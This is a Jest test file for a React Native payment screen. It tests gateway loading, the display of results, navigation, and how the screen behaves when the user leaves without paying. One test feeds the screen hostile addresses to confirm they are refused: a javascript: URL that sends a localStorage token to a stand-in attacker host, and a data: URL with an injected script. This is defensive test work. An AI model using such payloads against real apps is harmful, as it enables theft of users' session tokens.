import { act, render } from '@testing-library/react-native';
import { Provider } from 'react-redux';

import { useSceneParams } from '@/navigation/hooks';
import { goBack, jumpTo } from '@/navigation/navigation';
import { replaceTopAndCopies } from '@/navigation/replaceTopAndCopies';
import { showDialog, type DialogButton } from '@/platform/dialog';
import type { AppWebViewProps, PageScript } from '@/platform/webView';
import { updateOrderFilter } from '@/actions/orders';
import { getOrders } from '@/services/cartApi';
import { beginNewSignInGeneration } from '@/services/signInGeneration';
import { config } from '@/settings';
import { createAppStore } from '@/store';
import { PaymentScreen } from './PaymentScreen';
import { RESULT_SCRIPT } from './paymentPage';

const injected: PageScript[] = [];
/**
 * Stays undefined when the screen renders no web view, which is how the tests see that a refused
 * address built no page.
 */
let webView: AppWebViewProps | undefined;

jest.mock('@/platform/webView', () => {
  const { useImperativeHandle } = require('react');
  return {
    AppWebView(props: AppWebViewProps) {
      webView = props;
      useImperativeHandle(props.ref, () => ({ runInPage: (script: PageScript) => injected.push(script) }), []);
      return null;
    },
  };
});
jest.mock('@/navigation/hooks', () => ({ useSceneParams: jest.fn() }));
jest.mock('@/navigation/navigation', () => ({ goBack: jest.fn(), jumpTo: jest.fn(), openScene: jest.fn() }));
jest.mock('@/navigation/replaceTopAndCopies', () => ({ replaceTopAndCopies: jest.fn() }));
jest.mock('@/platform/dialog', () => ({ showDialog: jest.fn() }));
jest.mock('@/services/cartApi', () => ({ getOrders: jest.fn(async () => undefined) }));

const CALLBACK = 'https://gw/PaymentCallbackRedirectGhl?ref=abc';

function renderPage(params: Record<string, unknown>) {
  jest.mocked(useSceneParams).mockReturnValue({ url: 'https://gw/pay', payload: '{"amount":"10.00"}', orderId: 41, ...params });
  const store = createAppStore();
  store.dispatch(updateOrderFilter({ status: 7, startDate: '2026-01-01', endDate: '2026-02-01' }));
  const view = render(
    <Provider store={store}>
      <PaymentScreen />
    </Provider>,
  );
  const page = webView as AppWebViewProps;
  return {
    navigate: (url: string, isLoading: boolean) => act(() => page.onNavigationStateChange?.({ url, isLoading })),
    post: (data: string) => act(() => page.onMessage?.(data)),
    /** The scene closes, whichever way: the back controls or the browser's Back. */
    leave: () => act(() => view.unmount()),
  };
}

function pressOk(call = 0) {
  // The buttons are the third argument of the recorded dialog call. If that dialog never opened,
  // reading the first button throws and the test fails here.
  const buttons = jest.mocked(showDialog).mock.calls[call]?.[2] as DialogButton[];
  act(() => buttons[0]?.onPress?.());
}

// The build names the test gateway and the development one beside the API.
Object.assign(config, { PAYMENT_GATEWAY_ORIGINS: ['https://gw', 'http://localhost:8080'] });

beforeEach(() => {
  jest.clearAllMocks();
  injected.length = 0;
  webView = undefined;
});

describe('PaymentScreen', () => {
  it('loads the form page with scripts and no base address', () => {
    renderPage({});
    expect(webView?.purpose).toBe('payment');
    expect(webView?.source).toEqual({ html: expect.stringContaining('action="https://gw/pay"') });
  });

  it('runs the result script on the loaded callback page and shows the posted text once, not cancellable', async () => {
    const page = renderPage({ isCheckout: true });
    await page.navigate('https://gw/gateway/pay', false);
    await page.navigate(CALLBACK, true);
    // The callback address alone is not enough: while it is still loading, no script may run.
    expect(injected).toEqual([]);
    await page.navigate(CALLBACK, false);
    expect(injected).toEqual([RESULT_SCRIPT]);
    await page.post('Payment successful.\nThank you');
    // The terms page counts as an end page in any state, so only the result already taken keeps a
    // second script and a second dialog away.
    await page.navigate('https://gw/PaymentTerms', false);
    await page.post('Payment successful.\nThank you');
    expect(injected).toHaveLength(1);
    expect(showDialog).toHaveBeenCalledTimes(1);
    expect(showDialog).toHaveBeenCalledWith('Transaction Result', 'Payment successful.\nThank you', [expect.objectContaining({ text: 'Ok' })], {
      cancelable: false,
    });
  });

  it('ignores a text posted by a page that is no end page', async () => {
    const page = renderPage({});
    await page.navigate('https://gw/gateway/pay', false);
    await page.post('Payment successful.');
    expect(showDialog).not.toHaveBeenCalled();
  });

  it.each([
    ['from the checkout the list is not reloaded', { isCheckout: true }, false],
    ['from an order detail the list is reloaded with the store filter', {}, true],
  ])('"Ok" puts a fresh order detail in place of the page and of the older detail of that order; %s', async (_case, params, reloadsList) => {
    jest.spyOn(Date, 'now').mockReturnValue(1234);
    const page = renderPage(params);
    await page.navigate(CALLBACK, false);
    await page.post('Payment failed.');
    pressOk();
    expect(replaceTopAndCopies).toHaveBeenCalledWith('orderDetail', { orderId: 41, key: 1234 }, expect.any(Function));
    const isCopy = jest.mocked(replaceTopAndCopies).mock.calls[0]?.[2];
    expect([{ orderId: 41 }, { orderId: '41', key: 9 }, { orderId: 4 }, undefined].map((held) => isCopy?.(held))).toEqual([true, true, false, false]);
    if (reloadsList) expect(getOrders).toHaveBeenCalledWith({ status: 7, startDate: '2026-01-01', endDate: '2026-02-01' });
    else expect(getOrders).not.toHaveBeenCalled();
  });

  it.each([
    ['a script address', { url: 'javascript:fetch("//evil.example/?t="+localStorage.token)' }],
    ['a data address', { url: 'data:text/html,<script>parent.alert(1)</script>' }],
    ['a relative address', { url: '/gateway/pay' }],
    ['no address', { url: undefined }],
    ['an https host the build does not name', { url: 'https://evil.example/pay' }],
  ])('for %s builds no page, shows the failure message once and closes', (_case, params) => {
    renderPage({ isCheckout: true, ...params });
    expect(webView).toBeUndefined();
    expect(showDialog).toHaveBeenCalledTimes(1);
    expect(showDialog).toHaveBeenCalledWith('Error', 'Something went wrong. Please try again.', [expect.objectContaining({ text: 'Ok' })], {
      cancelable: true,
    });
    expect(goBack).toHaveBeenCalledTimes(1);
    expect(replaceTopAndCopies).not.toHaveBeenCalled();
  });

  it.each([
    ['the gateway origin the build names', 'https://gw/pay'],
    ['the development gateway beside the API', 'http://localhost:8080/gateway/pay'],
  ])('builds the page for %s and stays', (_case, url) => {
    renderPage({ url });
    expect(webView?.source).toEqual({ html: expect.stringContaining(`action="${url}"`) });
    expect(showDialog).not.toHaveBeenCalled();
    expect(goBack).not.toHaveBeenCalled();
  });
});

describe('PaymentScreen left without a result', () => {
  const WAITING = 'Your order is waiting for payment. You can pay it from My Orders.';

  it.each([
    ['from the checkout', { isCheckout: true }],
    ['from an order detail', {}],
  ])('%s, says where the order waits; "Ok" opens a fresh order detail and nothing else', (_case, params) => {
    jest.spyOn(Date, 'now').mockReturnValue(99);
    const page = renderPage(params);
    expect(showDialog).not.toHaveBeenCalled();
    page.leave();
    expect(showDialog).toHaveBeenCalledTimes(1);
    expect(showDialog).toHaveBeenCalledWith('Payment', WAITING, [expect.objectContaining({ text: 'Ok' })], { cancelable: false });
    expect(jumpTo).not.toHaveBeenCalled();
    pressOk();
    expect(jumpTo).toHaveBeenCalledTimes(1);
    expect(jumpTo).toHaveBeenCalledWith('orderDetail', { orderId: 41, key: 99 });
    expect(goBack).not.toHaveBeenCalled();
    expect(getOrders).not.toHaveBeenCalled();
  });

  it("the browser's Back taking the frame back to the built page closes the payment page, once", async () => {
    const page = renderPage({});
    await page.navigate('about:srcdoc', true);
    await page.navigate('about:srcdoc', false);
    expect(goBack).not.toHaveBeenCalled();
    await page.navigate('http://localhost:8080/gateway/pay', false);
    await page.navigate('about:srcdoc', false);
    await page.navigate('about:srcdoc', false);
    expect(goBack).toHaveBeenCalledTimes(1);
    page.leave();
    expect(showDialog).toHaveBeenCalledWith('Payment', WAITING, expect.anything(), { cancelable: false });
  });

  it('after the result was shown, the frame going back leaves it to the result\'s "Ok"', async () => {
    const page = renderPage({});
    await page.navigate(CALLBACK, false);
    await page.post('Payment failed.');
    await page.navigate('about:srcdoc', false);
    expect(goBack).not.toHaveBeenCalled();
  });

  it('after the result was shown, closing says nothing more', async () => {
    const page = renderPage({});
    await page.navigate(CALLBACK, false);
    await page.post('Payment failed.');
    pressOk();
    page.leave();
    expect(showDialog).toHaveBeenCalledTimes(1);
    expect(showDialog).toHaveBeenCalledWith('Transaction Result', 'Payment failed.', expect.anything(), expect.anything());
  });

  it('closed for a gateway address the build does not name, shows only the failure', () => {
    const page = renderPage({ url: 'https://evil.example/pay' });
    page.leave();
    expect(showDialog).toHaveBeenCalledTimes(1);
    expect(showDialog).toHaveBeenCalledWith('Error', 'Something went wrong. Please try again.', expect.anything(), expect.anything());
  });

  it('closed by a sign-out, says nothing', () => {
    const page = renderPage({});
    beginNewSignInGeneration();
    page.leave();
    expect(showDialog).not.toHaveBeenCalled();
  });
});
